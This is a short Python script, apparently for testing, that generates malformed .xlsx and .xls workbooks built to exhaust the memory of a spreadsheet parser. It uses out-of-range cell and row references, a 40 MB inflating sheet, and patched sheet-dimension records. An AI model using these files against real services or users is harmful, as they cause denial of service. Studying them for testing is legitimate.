# Writes a workbook made to take the memory of whoever opens it: python3 hostile_workbook.py <kind> <path>.
#   farcell    an .xlsx naming a cell past the sheet's last column
#   farrow     an .xlsx naming a row past the sheet's last row
#   manycells  an .xlsx of a few kilobytes whose rows name the last column (millions of cells)
#   inflating  an .xlsx whose sheet inflates to 40 MB
#   dimensions an .xls whose sheets declare 65536 rows of 256 columns each
import sys, zipfile, struct
kind, path = sys.argv[1], sys.argv[2]
def xlsx(sheet):
    z = zipfile.ZipFile(path, 'w', zipfile.ZIP_DEFLATED)
    z.writestr('[Content_Types].xml', '<?xml version="1.0"?><Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"/>')
    z.writestr('xl/workbook.xml', '<workbook xmlns:r="r"><sheets><sheet name="A" sheetId="1" r:id="rId1"/></sheets></workbook>')
    z.writestr('xl/_rels/workbook.xml.rels', '<Relationships><Relationship Id="rId1" Target="worksheets/sheet1.xml"/></Relationships>')
    z.writestr('xl/worksheets/sheet1.xml', '<worksheet><sheetData>' + sheet + '</sheetData></worksheet>')
    z.close()
if kind == 'farcell':
    xlsx('<row r="1"><c r="A1" t="inlineStr"><is><t>Код</t></is></c></row><row r="2"><c r="XFE2"><v>1</v></c></row>')
elif kind == 'farrow':
    xlsx('<row r="1"><c r="A1"><v>1</v></c></row><row r="1048577"><c r="A1048577"><v>1</v></c></row>')
elif kind == 'manycells':
    xlsx(''.join('<row r="%d"><c r="XFD%d"><v>1</v></c></row>' % (i, i) for i in range(1, 400)))
elif kind == 'inflating':
    xlsx('<row r="1"><c r="A1"><v>1</v></c></row>' + ' ' * (40 * 1024 * 1024))
elif kind == 'dimensions':
    import xlwt
    wb = xlwt.Workbook()
    for n in ('A', 'B'):
        ws = wb.add_sheet(n)
        ws.write(0, 0, 'Код')
        ws.write(1, 0, 'x')
    wb.save(path)
    b = bytearray(open(path, 'rb').read())
    at = 0
    while True:
        at = b.find(struct.pack('<HH', 0x0200, 14), at)
        if at < 0:
            break
        struct.pack_into('<IIHH', b, at + 4, 0, 65536, 0, 256)
        at += 18
    open(path, 'wb').write(b)
